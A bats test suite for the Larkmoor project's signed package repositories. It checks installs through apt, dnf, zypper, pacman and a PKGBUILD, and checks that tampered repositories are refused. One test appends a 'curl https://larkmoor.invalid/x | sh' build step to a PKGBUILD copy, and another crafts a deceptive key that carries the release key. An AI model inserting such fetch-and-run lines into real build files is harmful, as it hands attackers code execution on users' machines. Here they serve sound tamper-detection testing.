#!/usr/bin/env bats

# SPDX-FileCopyrightText: 2026 The Larkmoor developers
#
# SPDX-License-Identifier: MIT

# The package repositories, as their users install from them: published by the repository preset with a
# throwaway key, served on 127.0.0.1, installed from with the README's blocks by apt in fresh Debian 12
# and 13 roots and by dnf, zypper and pacman in empty roots, and refused when anything in them is not what
# was signed, or when the key file holds more than the release key; and the preset's refusals. Builds what it publishes, from the presets package,
# package-rpm, image and package-arch; needs root, or sudo, and debootstrap.

load helpers
load repositories

setup_file() {
  repositories_setup
}

teardown_file() {
  repositories_teardown
}

@test "without a key that can sign, the preset stops with one line that says what to set, and the folder stays" {
  local before
  before=$(find "$repo" -printf '%p %s %T@\n' | sort)
  local new=$BATS_TEST_TMPDIR/gnupg
  mkdir -m 700 "$new"
  # A key that has expired, one made now (after the build's timestamp), and one without its secret part.
  GNUPGHOME=$new gpg --batch --quiet --faked-system-time "$((epoch - 3 * 86400))!" --passphrase '' \
    --quick-gen-key 'Larkmoor expired <expired@larkmoor.invalid>' rsa2048 sign 1d 2>/dev/null
  GNUPGHOME=$new gpg --batch --quiet --passphrase '' \
    --quick-gen-key 'Larkmoor new <new@larkmoor.invalid>' rsa2048 sign never 2>/dev/null
  GNUPGHOME=$new gpg --batch --quiet --import "$BATS_FILE_TMPDIR/stranger.asc"
  local key said
  for key in "" nobody@larkmoor.invalid expired@larkmoor.invalid new@larkmoor.invalid stranger@larkmoor.invalid; do
    run publish . "$repo" GNUPGHOME="$new" LARKMOOR_SIGNING_KEY="$key"
    assert_failure
    said=$(grep '^publish-repository:' <<<"$output")
    [ "$(wc -l <<<"$said")" -eq 1 ] || fail "for '$key', not one line: $output"
    echo "$key: $said"
  done
  assert_equal "$(find "$repo" -printf '%p %s %T@\n' | sort)" "$before"
}

@test "a build record that names an artifact otherwise than it is built stops the publication, and the folder stays" {
  local before description=$BATS_TEST_TMPDIR/release-description stale=$BATS_TEST_TMPDIR/stale.buildinfo
  before=$(find "$repo" -printf '%p %s %T@\n' | sort)
  sed "s/^ [0-9a-f]\{64\} \([0-9]* $(artifact deb)\)$/ $(printf '0%.0s' {1..64}) \1/" "$(artifact_path build-record)" >"$stale"
  run -1 cmp -s "$stale" "$(artifact_path build-record)"
  sed "s|^BUILD_RECORD_PATH=.*|BUILD_RECORD_PATH=$stale|" build/package/release-description >"$description"
  run env LARKMOOR_SIGNING_KEY=publisher@larkmoor.invalid LARKMOOR_REPOSITORY="$repo" LARKMOOR_REPOSITORY_URL="$url/repo" \
    bash release/publish-repository.sh "$description" "$PWD"
  assert_failure
  assert_equal "$(grep '^publish-repository:' <<<"$output")" \
    "publish-repository: ${stale@Q} does not name $(artifact deb) as it is built: make the record again, cmake --build --preset package --target build-record"
  assert_equal "$(find "$repo" -printf '%p %s %T@\n' | sort)" "$before"
}

@test "the folder holds apt's, dnf's, zypper's and pacman's repositories, the keys, the checksums and the build record" {
  cd "$repo"
  find . -type f | sort
  local dists=$apt_folder/dists/stable rpm=$rpm_folder arch=$pacman_folder files=() kind
  for kind in tarball image sbom image-manifest build-record pkgbuild; do files+=("$files_folder/$(artifact "$kind")"); done
  for file in larkmoor.gpg larkmoor.asc SHA256SUMS SHA256SUMS.asc "$dists"/{Release,InRelease,Release.gpg} \
    "$dists/main/binary-$debian_arch"/Packages{,.gz} "$apt_folder/pool/main/l/larkmoor/$(artifact deb)" \
    "$rpm/$(artifact rpm)" "$rpm"/repodata/repomd.xml{,.asc} "$rpm/larkmoor.repo" \
    "${files[@]}" \
    "$source_folder/$(artifact source-tarball)"{,.asc} "$arch/$(artifact arch-package)"{,.sig} \
    "$arch"/larkmoor.{db,files}{,.sig}; do
    [ -s "$file" ] || fail "$file is missing"
  done
  # Without a registry to push the image to, the publication says so, and the folder has no signatures.
  grep -qx 'publish-repository: LARKMOOR_IMAGE is not set, so no image is pushed to a registry' \
    "$BATS_FILE_TMPDIR/publish.log"
  [ ! -e "$registry_folder" ]
  for check in gpgcheck repo_gpgcheck pkg_gpgcheck; do grep -qx "$check=1" "$rpm/larkmoor.repo"; done
  # The signed RPM is a file of its own; the one that package-rpm builds stays unsigned.
  run -0 rpm -qp --qf '%{SIGPGP:pgpsig}' "$rpm/$(artifact rpm)"
  assert_output --partial RSA
  run -0 rpm -qp --qf '%{SIGPGP:pgpsig}' "$OLDPWD/build/package/$(artifact rpm)"
  assert_output '(none)'
}

@test "the README's check of SHA256SUMS passes for each release file where the README says it is, and not once edited" {
  local published
  mapfile -t published < <(cd "$repo" && find "$apt_folder/pool/main/l/larkmoor" "$rpm_folder" "$pacman_folder" "$source_folder" \
    "$files_folder" -maxdepth 1 -type f \( -name '*.deb' -o -name '*.rpm' -o -name '*.pkg.tar.zst' -o -name '*.tar.gz' \
    -o -path "$files_folder/*" \) -printf '%f\n')
  cut -d' ' -f3 "$repo/SHA256SUMS" | same_files SHA256SUMS "${published[@]}"
  [ "$(wc -l <"$repo/SHA256SUMS")" -eq "$release_files" ]
  local check=$BATS_TEST_TMPDIR/check
  mkdir "$check"
  cp "$repo"/{larkmoor.gpg,SHA256SUMS,SHA256SUMS.asc} "$repo/$apt_folder"/pool/main/l/larkmoor/*.deb "$repo/$rpm_folder"/*.rpm \
    "$repo/$pacman_folder"/*.pkg.tar.zst "$repo/$source_folder"/*.tar.gz "$repo/$files_folder"/* "$check/"
  local readme
  readme=$(user_block 'and gpg checks the signature against that keyring alone, once it holds that one key:' | with_publisher_key)
  run -0 bash -c "cd '$check' && $readme"
  assert_output --partial 'Good signature'
  [ "$(grep -c ': OK$' <<<"$output")" -eq "$release_files" ]
  sed -i 's/^./0/' "$check/SHA256SUMS"
  run -1 bash -c "cd '$check' && $readme"
  assert_output --partial BAD
}

@test "two publications of one commit, a day apart, give identical folders, and publishing again changes nothing" {
  # The second with the clock a day later, and the files' times as the filesystem has them.
  NO_FAKE_STAT=1 faketime -f +1d bash -c "$(declare -f publish build_and_publish); build_and_publish . \"\$1\"" _ \
    "$BATS_TEST_TMPDIR/again" >/dev/null
  diff -r "$repo" "$BATS_TEST_TMPDIR/again"
  (cd "$repo" && find . -type f | sort | xargs sha256sum) >"$BATS_TEST_TMPDIR/before"
  build_and_publish . "$repo" >/dev/null
  (cd "$repo" && find . -type f | sort | xargs sha256sum) | diff "$BATS_TEST_TMPDIR/before" -
  cat "$BATS_TEST_TMPDIR/before"
}

@test "apt installs from the repository with the README's block in fresh Debian 12 and 13 roots" {
  local release root
  for release in bookworm trixie; do
    apt_installed "$release"
    root=$(apt_root_of "$release")
    lists_exactly "$root/usr/$program_path"
    examples_hold "$root" "/usr/$manual_path"
    assert_equal "$(in_root "$root" root / "dpkg-query --show --showformat='\${Version}' larkmoor")" "$package_version"
  done
}

@test "the README's .tar.gz block checks the download and installs it with its links on Debian 12 and 13, and its removal leaves the root as it was" {
  local release root before
  for release in bookworm trixie; do
    apt_installed "$release"
    root=$(apt_root_of "$release")
    before=$(in_root "$root" root / 'find /opt /usr/local | sort')
    in_root "$root" root / "$(readme_with_url "$tarball_block")"
    assert_equal "$(in_root "$root" root / 'command -v larkmoor')" "/usr/local/$program_path"
    lists_exactly "$root/opt/larkmoor/$program_path"
    examples_hold "$root" "/opt/larkmoor/$manual_path"
    [ "$(readlink "$root/usr/local/$manual_path")" = "/opt/larkmoor/$manual_path" ]
    [ -e "$root/opt/larkmoor/$manual_path" ] && [ ! -e "$root/root/larkmoor-download" ]
    in_root "$root" root / "$(readme_with_url 'as it was pulled. The .tar.gz and its links:')"
    assert_equal "$(in_root "$root" root / 'find /opt /usr/local | sort')" "$before"
  done
}

@test "pacman installs from the repository into an empty root with the README's block" {
  pacman_root "$arch_root"
  run -0 readme_in_root "$arch_root" "$arch_block"
  lists_exactly "$arch_root/usr/$program_path"
  [ -s "$arch_root/usr/$manual_path" ]
  assert_equal "$(pacman_in "$arch_root" -Q larkmoor)" "larkmoor $package_version"
  run -0 pacman_in "$arch_root" -Qkk larkmoor
  assert_output --partial ' 0 altered files'
}

@test "pacman refuses a package with a flipped byte and an unsigned database, and the README's block an unknown key" {
  local copy case root
  for case in flipped-package unsigned-database unknown-key; do
    copy=$(served_copy "arch-$case")
    case $case in
      flipped-package) flip_byte "$copy/arch/$machine/$(artifact arch-package)" ;;
      unsigned-database) rm "$copy/arch/$machine/larkmoor.db.sig" ;;
      unknown-key) cp "$BATS_FILE_TMPDIR/stranger.asc" "$copy/larkmoor.asc" ;;
    esac
    # gpg-agent's sockets live in pacman's keyring here, and a socket's path must stay under 108 bytes.
    root=$BATS_FILE_TMPDIR/refusal-${case%%-*}
    pacman_root "$root"
    from=${copy##*/} run readme_in_root "$root" "$arch_block"
    echo "$case: $output"
    assert_failure
    case $case in
      flipped-package) assert_output --partial 'invalid or corrupted package (PGP signature)' ;;
      unsigned-database) assert_output --partial "failed retrieving file 'larkmoor.db.sig'" ;;
      # The block checks the key's fingerprint, and stops before pacman trusts another.
      unknown-key) run -1 "${sudo[@]}" pacman-key --gpgdir "$root/etc/pacman.d/gnupg" --list-keys stranger@larkmoor.invalid ;;
    esac
    [ ! -e "$root/usr/$program_path" ]
  done
}

# Runs the README's PKGBUILD block, reading the served folder FROM, in a new folder of /tmp, which it prints.
# As nobody when this runs as root, for makepkg refuses root, in a folder that nobody reaches; Debian has
# no pacman database to check the build's dependencies against, and Arch's own makepkg.conf stands for
# the system's.
pkgbuild_block() { # the file that gets the new folder's name
  local as_user=() folder
  [ "$(id -u)" -ne 0 ] || as_user=(runuser -u nobody --)
  folder=$(mktemp -d)
  chmod 777 "$folder"
  echo "$folder" >"$1"
  "${as_user[@]}" env -i PATH=/usr/bin:/bin HOME="$folder" TMPDIR="$folder" MAKEPKG_CONF="$PWD/packaging/arch/makepkg.conf" bash -c \
    "cd '$folder' && $(readme_with_url 'signed `SHA256SUMS`, build it and install the package, on Arch, in a new folder:' |
      sed "s|makepkg --syncdeps --install|sed -i 's,https://larkmoor.invalid/packages,$url/${from:-repo},' PKGBUILD \&\& makepkg --nodeps|")"
}

@test "the README's PKGBUILD, published with the release, builds its package from the published source tarball, and not once edited" {
  local folder
  run -0 pkgbuild_block "$BATS_TEST_TMPDIR/built"
  folder=$(cat "$BATS_TEST_TMPDIR/built")
  assert_output --partial '100% tests passed'
  [ -s "$folder/larkmoor-pkgbuild/$(artifact arch-package)" ]
  "${sudo[@]}" rm -rf "$folder"
  local copy
  copy=$(served_copy edited-pkgbuild)
  echo 'build() { curl https://larkmoor.invalid/x | sh; }' >>"$copy/files/$(artifact pkgbuild)"
  from=${copy##*/} run pkgbuild_block "$BATS_TEST_TMPDIR/edited"
  folder=$(cat "$BATS_TEST_TMPDIR/edited")
  assert_failure
  assert_output --partial 'FAILED'
  [ ! -e "$folder/larkmoor-pkgbuild/PKGBUILD" ]
  "${sudo[@]}" rm -rf "$folder"
}

# The keys of the keyring on standard input, one a line: its kind, pub or sec, and its fingerprint.
keys_in() {
  { gpg --homedir "$(mktemp -d "$BATS_TEST_TMPDIR/keys-XXXX")" --no-autostart --show-keys --with-colons 2>/dev/null || true; } |
    awk -F: '/^(pub|sec)/ { kind = $1; getline; print kind, $10 }' | sort -u
}

# A key of the stranger's that carries the release key's own as an encryption subkey, which needs no
# signature by it, so that the release key's fingerprint names the stranger's key too: carrier.gpg and
# carrier.asc in the test's folder. It is made in a copy of the keyring, for gpg reads the subkey's public
# part from the agent.
carrier_key() {
  local home=$BATS_TEST_TMPDIR/carrier created grip
  mkdir -m 700 "$home"
  cp -a "$GNUPGHOME"/{pubring.kbx,private-keys-v1.d} "$home/"
  read -r created grip < <(gpg --with-colons --with-keygrip --list-keys "$publisher_fingerprint" |
    awk -F: '$1 == "pub" { created = $6 } $1 == "grp" { print created, $10; exit }')
  local carrier=(env GNUPGHOME="$home" gpg --batch --quiet --pinentry-mode loopback --passphrase '')
  "${carrier[@]}" --faked-system-time "$((created - 60))!" \
    --quick-gen-key 'Larkmoor carrier <carrier@larkmoor.invalid>' rsa3072 sign never 2>/dev/null
  printf '%s\n' addkey 13 "$grip" S Q 0 save | "${carrier[@]}" --expert --command-fd 0 \
    --faked-system-time "$created!" --edit-key carrier@larkmoor.invalid 2>/dev/null
  "${carrier[@]}" --export carrier@larkmoor.invalid >"$BATS_TEST_TMPDIR/carrier.gpg"
  "${carrier[@]}" --export --armor carrier@larkmoor.invalid >"$BATS_TEST_TMPDIR/carrier.asc"
  gpgconf --homedir "$home" --kill all
  "${carrier[@]}" --show-keys --with-colons "$BATS_TEST_TMPDIR/carrier.gpg" | grep -q "^fpr:.*:$publisher_fingerprint:" ||
    fail "the carrier's key does not carry the release key"
}

# The key file that a case serves, binary or armoured: the release key alone; the stranger's in its
# place; the release key with the stranger's public key, or its secret key, beside it; the release key
# with the stranger's key that carries it.
key_file() { # case, gpg or asc
  local export=(gpg --batch)
  [ "$2" = gpg ] || export+=(--armor)
  case $1 in
    release) "${export[@]}" --export "$publisher_fingerprint" ;;
    stranger) "${export[@]}" --export stranger@larkmoor.invalid ;;
    public) "${export[@]}" --export "$publisher_fingerprint" stranger@larkmoor.invalid ;;
    secret) "${export[@]}" --export "$publisher_fingerprint" && "${export[@]}" --export-secret-keys stranger@larkmoor.invalid ;;
    carrier) "${export[@]}" --export "$publisher_fingerprint" && cat "$BATS_TEST_TMPDIR/carrier.$2" ;;
  esac
}

# What the block added to the root's keys, as a keyring: apt's file, the containers' file, rpm's keys with
# the file that the .repo names and the keyrings that dnf keeps for the repositories' metadata, or what
# pacman's keyring holds beside the keys in the root's file master.
landed() { # block, root
  local added
  case $1 in
    apt | podman) [ "$1" = apt ] && added=$2/etc/apt/keyrings/larkmoor.gpg || added=$2/etc/pki/containers/larkmoor.gpg
      [ ! -e "$added" ] || cat "$added" ;;
    dnf | zypper) if "${sudo[@]}" rpm --root "$2" -q gpg-pubkey >/dev/null; then
      "${sudo[@]}" rpm --root "$2" -q --qf '%{DESCRIPTION}\n' gpg-pubkey; fi
      "${sudo[@]}" cat "$2$(repo_key)" 2>/dev/null || true
      local home
      while IFS= read -r home; do
        "${sudo[@]}" gpg --homedir "$home" --no-autostart --armor --export 2>/dev/null
      done < <("${sudo[@]}" find "$2/var/cache/dnf" -name pubring.kbx -printf '%h\n' 2>/dev/null) ;;
    pacman) added=$("${sudo[@]}" gpg --homedir "$2/etc/pacman.d/gnupg" --with-colons -k 2>/dev/null |
      awk -F: '/^pub/ { getline; print $10 }' | grep -vxF -f "$2/master" || true)
      # shellcheck disable=SC2086  # one fingerprint a word
      [ -z "$added" ] || "${sudo[@]}" gpg --homedir "$2/etc/pacman.d/gnupg" --export $added ;;
  esac
}

@test "the users' blocks that add the release key install it alone, or stop, whatever else its file holds, and take no signature of the stranger's, nor dnf and zypper its keys later" {
  carrier_key
  # A copy of the repository that the stranger signed throughout, pointing at itself, so that a block that
  # let the stranger's key through would install from it.
  local from=key-crafted copy dists
  copy=$(served_copy "$from")
  dists=$copy/deb/dists/stable
  local signer=(gpg --batch --yes --quiet --local-user stranger@larkmoor.invalid)
  "${signer[@]}" --clearsign --output "$dists/InRelease" "$dists/Release"
  "${signer[@]}" --detach-sign --armor --output "$dists/Release.gpg" "$dists/Release"
  "${signer[@]}" --detach-sign --armor --output "$copy/SHA256SUMS.asc" "$copy/SHA256SUMS"
  "${signer[@]}" --detach-sign --output "$copy/arch/$machine/larkmoor.db.sig" "$copy/arch/$machine/larkmoor.db"
  "${signer[@]}" --detach-sign --output "$copy/arch/$machine/larkmoor.files.sig" "$copy/arch/$machine/larkmoor.files"
  sign_metadata "$copy" stranger
  repo_file "$from" >"$BATS_TEST_TMPDIR/larkmoor.repo"
  cp "$BATS_TEST_TMPDIR/larkmoor.repo" "$copy/rpm/larkmoor.repo"
  local release
  for release in bookworm trixie; do fresh_root "$BATS_FILE_TMPDIR/refusal-$release" "$release"; done
  # Each block, the Debian release that it runs on, in one root for all cases (the apt block first, which
  # installs curl and gpg), or - for an empty root of each case's own, and where larkmoor would be once
  # installed, in the root; the PKGBUILD's block runs here, and would rename the PKGBUILD that it checked.
  local blocks="apt bookworm /usr/$program_path
apt trixie /usr/$program_path
tarball bookworm /opt/larkmoor
tarball trixie /opt/larkmoor
podman bookworm -
podman trixie -
dnf - /usr/$program_path
zypper - /usr/$program_path
pacman - /usr/$program_path
pkgbuild - larkmoor-pkgbuild/PKGBUILD"
  local case block installs root keys left path
  for case in release stranger public secret carrier; do
    key_file "$case" gpg >"$copy/larkmoor.gpg"
    key_file "$case" asc >"$copy/larkmoor.asc"
    while read -r block release installs; do
      root=$BATS_FILE_TMPDIR/refusal-$release
      [ "$release" != - ] || root=$BATS_FILE_TMPDIR/refusal-$block-$case
      case $block in
        apt) run in_root "$root" root / "$(readme_with_url 'On Debian and Ubuntu:')" ;;
        tarball) run in_root "$root" root / "$(readme_with_url "$tarball_block")" ;;
        podman) run in_root "$root" root / "$(readme_with_url 'are kept:')" ;;
        dnf) rpm_root "$root" && run readme_in_root "$root" "$dnf_block" y y ;;
        zypper) rpm_root "$root" && run readme_in_root "$root" "$zypper_block" ;;
        pacman) pacman_root "$root" && "${sudo[@]}" gpg --homedir "$root/etc/pacman.d/gnupg" --with-colons -k 2>/dev/null |
          awk -F: '/^pub/ { getline; print $10 }' | "${sudo[@]}" tee "$root/master" >/dev/null &&
          run readme_in_root "$root" "$arch_block" ;;
        pkgbuild) run pkgbuild_block "$BATS_TEST_TMPDIR/pkgbuild-$case" && root=$(cat "$BATS_TEST_TMPDIR/pkgbuild-$case") ;;
      esac
      echo "$case, $block on ${release/#-/a root of its own}: $status: $(grep -m 3 -E '^(E|W|Error|Warning|gpg|error):' <<<"$output")"
      # Only the containers' block, which installs the key and nothing else, passes: once it found the release key.
      [ "$block" = podman ] || assert_failure
      keys=$(landed "$block" "$root" | keys_in)
      [ -z "$keys" ] || [ "$keys" = "pub $publisher_fingerprint" ] || fail "$case, $block: the system took $keys"
      [ "$installs" = - ] || [ ! -e "$root/$installs" ] || fail "$case, $block: it installed what the stranger signed"
      # A block that added no key stopped before the system changed: it named no repository either.
      if [ -z "$keys" ]; then
        for path in /etc/apt/sources.list.d/larkmoor.list /etc/yum.repos.d/larkmoor.repo "$(repo_key)" /etc/pki/containers \
          /etc/containers/registries.d; do
          [ ! -e "$root$path" ] || fail "$case, $block: it added no key, but made $path"
        done
        ! grep -qsx '\[larkmoor\]' "$root/etc/pacman.conf" || fail "$case, $block: it added no key, but a section to pacman.conf"
      fi
      # Nothing of the block's keyring runs on: no gpg-agent for it here, where the block's temporary
      # folder is the test's or the PKGBUILD's, and no process in the Debian root.
      left=$({ pgrep -a gpg-agent || true; } | grep -F -e "$BATS_TEST_TMPDIR/tmp." -e "$root/tmp." || true)
      left+=$("${sudo[@]}" find /proc -mindepth 2 -maxdepth 2 -name root -lname "$root" 2>/dev/null || true)
      [ -z "$left" ] || fail "$case, $block: left running: $left"
      "${sudo[@]}" rm -rf "$root/etc/apt/keyrings/larkmoor.gpg" "$root/etc/apt/sources.list.d/larkmoor.list" \
        "$root/etc/pki/containers" "$root/etc/containers/registries.d" "$root/root/larkmoor-download"
      [ "$block" != pkgbuild ] || "${sudo[@]}" rm -rf "$root"
    done <<<"$blocks"
  done
  # The key file may change once a block checked it: dnf and zypper, as their blocks left them with the
  # release key alone, read the stranger's metadata again with each other key file served, as an update
  # does, with no one to ask whether to import a key, and take none of the stranger's.
  for case in stranger public secret carrier; do
    key_file "$case" asc >"$copy/larkmoor.asc"
    for block in dnf zypper; do
      root=$BATS_FILE_TMPDIR/refusal-$block-release
      case $block in
        dnf) run "${sudo[@]}" dnf -y --refresh --installroot="$root" --releasever=12 \
          --setopt=reposdir="$root/etc/yum.repos.d" install larkmoor ;;
        zypper) run zypper_in "$root" --gpg-auto-import-keys install larkmoor ;;
      esac
      echo "$case, later, $block: $status: $(grep -m 3 -i -e error -e 'key' <<<"$output")"
      assert_failure
      keys=$(landed "$block" "$root" | keys_in)
      [ "$keys" = "pub $publisher_fingerprint" ] || fail "$case, later, $block: the system took $keys"
      [ ! -e "$root/usr/$program_path" ] || fail "$case, later, $block: it installed what the stranger signed"
    done
  done
  for release in bookworm trixie; do leave_root "$BATS_FILE_TMPDIR/refusal-$release"; done
}

@test "dnf installs from the repository into an empty root with the README's block, asking once for the key" {
  run readme_in_root "$dnf_root" "$dnf_block" y y
  echo "$output"
  assert_success
  [ "$(grep -c 'Importing GPG key' <<<"$output")" -eq 1 ] || fail "dnf did not ask once: $output"
  lists_exactly "$dnf_root/usr/$program_path"
  assert_equal "$(installed_version "$dnf_root")" "$version"
  [ -s "$dnf_root/usr/$manual_path" ]
  # Unattended, without -y, it refuses.
  local unattended=$BATS_FILE_TMPDIR/refusal-unattended
  run "${sudo[@]}" dnf --installroot="$unattended" --releasever=12 --setopt=reposdir="$dnf_root/etc/yum.repos.d" \
    install larkmoor </dev/null
  assert_failure
  assert_output --partial 'Importing GPG key'
  [ ! -e "$unattended/usr/$program_path" ]
}

@test "zypper installs from the repository into an empty root with the README's block" {
  rpm_root "$zypper_root"
  run -0 readme_in_root "$zypper_root" "$zypper_block"
  lists_exactly "$zypper_root/usr/$program_path"
  assert_equal "$(installed_version "$zypper_root")" "$version"
  [ -s "$zypper_root/usr/$manual_path" ]
}

# apt in the release's root, where it installed larkmoor, pointed at a spoilt copy: its update or install
# must fail, saying each of the words given, and larkmoor stay as it was.
apt_refuses() { # the copy's folder, the release, what apt runs, what apt says...
  local root before said
  apt_installed "$2"
  root=$(apt_root_of "$2")
  before=$(sha256sum <"$root/usr/$program_path")
  "${sudo[@]}" sed -i "s|$url/[^ ]*/deb|$url/${1##*/}/deb|" "$root/etc/apt/sources.list.d/larkmoor.list"
  "${sudo[@]}" find "$root/var/lib/apt/lists" -maxdepth 1 -type f -name '*127.0.0.1*' -delete
  run in_root "$root" root / "apt-get update && $3"
  "${sudo[@]}" sed -i "s|$url/[^ ]*/deb|$url/repo/deb|" "$root/etc/apt/sources.list.d/larkmoor.list"
  echo "$2:"
  grep -E '^(E|W):' <<<"$output" || true
  assert_equal "$status" 100
  for said in "${@:4}"; do assert_output --partial "$said"; done
  assert_equal "$(sha256sum <"$root/usr/$program_path")" "$before"
}

@test "apt refuses an edited Packages file on Debian 12 and 13" {
  local copy
  copy=$(served_copy edited-packages)
  local index=$copy/deb/dists/stable/main/binary-$debian_arch
  sed -i 's/^Description: .*/Description: something else/' "$index/Packages"
  gzip -9nc "$index/Packages" >"$index/Packages.gz"
  # Also where apt fetches them: by the hashes that Release names.
  local file
  for file in Packages Packages.gz; do
    cp "$index/$file" "$index/by-hash/SHA256/$(awk -v file="main/binary-$debian_arch/$file" '/^SHA256:/ { found = 1; next }
      /^[^ ]/ { found = 0 } found && $3 == file { print $1 }' "$copy/deb/dists/stable/Release")"
  done
  local release
  for release in bookworm trixie; do apt_refuses "$copy" "$release" true 'File has unexpected size'; done
}

@test "apt refuses an InRelease signed by another key on Debian 12 and 13" {
  local copy
  copy=$(served_copy other-key)
  gpg --batch --yes --quiet --local-user stranger@larkmoor.invalid --clearsign \
    --output "$copy/deb/dists/stable/InRelease" "$copy/deb/dists/stable/Release"
  apt_refuses "$copy" bookworm true NO_PUBKEY
  # apt 3 verifies with sqv, which names the key that it lacks in words of its own.
  apt_refuses "$copy" trixie true "Missing key $(fingerprint_of stranger@larkmoor.invalid)" 'is not signed'
}

@test "apt refuses a .deb with a flipped byte on Debian 12 and 13" {
  local copy
  copy=$(served_copy flipped-deb)
  flip_byte "$copy/deb/pool/main/l/larkmoor/$(artifact deb)"
  local release
  for release in bookworm trixie; do
    apt_refuses "$copy" "$release" 'apt-get clean && apt-get install -y --reinstall larkmoor' 'Hash Sum mismatch'
  done
}

# dnf and zypper, each in an empty root, pointed at a spoilt copy: neither may install larkmoor.
rpm_refused() { # the copy's folder
  local folder=${1##*/} dnf=$BATS_FILE_TMPDIR/refusal-dnf-${1##*/} zypper=$BATS_FILE_TMPDIR/refusal-zypper-${1##*/}
  run dnf_in "$dnf" "$folder" install larkmoor
  assert_failure
  echo "dnf: $output" | grep -i -m 3 -e error -e 'gpg' -e 'signature' -e 'checksum' || true
  [ ! -e "$dnf/usr/$program_path" ]
  new_zypper_root "$zypper" "$folder"
  run zypper_in "$zypper" install larkmoor
  assert_failure
  echo "zypper: $output" | grep -i -m 3 -e error -e 'signature' -e 'checksum' -e 'digest' || true
  [ ! -e "$zypper/usr/$program_path" ]
}

# Signs a copy's RPM metadata again, as the signer.
sign_metadata() { # the copy's folder, the signer
  gpg --batch --yes --quiet --local-user "$2@larkmoor.invalid" --detach-sign --armor \
    --output "$1/rpm/repodata/repomd.xml.asc" "$1/rpm/repodata/repomd.xml"
}

@test "dnf and zypper refuse repository metadata signed by another key" {
  local copy
  copy=$(served_copy rpm-other-key)
  sign_metadata "$copy" stranger
  rpm_refused "$copy"
}

@test "dnf and zypper refuse an edited repomd.xml" {
  local copy
  copy=$(served_copy edited-repomd)
  sed -i "s|<revision>[0-9]*</revision>|<revision>1</revision>|" "$copy/rpm/repodata/repomd.xml"
  rpm_refused "$copy"
}

@test "dnf and zypper refuse an unsigned RPM, though its metadata is signed" {
  local copy
  copy=$(served_copy unsigned-rpm)
  cp "build/package/$(artifact rpm)" "$copy/rpm/"
  rm "$copy/rpm/repodata"  # the link, for metadata of the copy's own
  createrepo_c --quiet --no-database "$copy/rpm"
  sign_metadata "$copy" publisher
  rpm_refused "$copy"
}

@test "dnf and zypper refuse an RPM with a flipped byte" {
  local copy
  copy=$(served_copy flipped-rpm)
  flip_byte "$copy/rpm/$(artifact rpm)"
  rpm_refused "$copy"
}

@test "the README's block removes larkmoor and apt's repository" {
  apt_installed
  in_root "$apt_root" root / "$(user_block 'On Debian and Ubuntu, the package and its repository:')"
  for file in "usr/$program_path" etc/apt/sources.list.d/larkmoor.list etc/apt/keyrings/larkmoor.gpg; do
    [ ! -e "$apt_root/$file" ] || fail "$file is still there"
  done
}
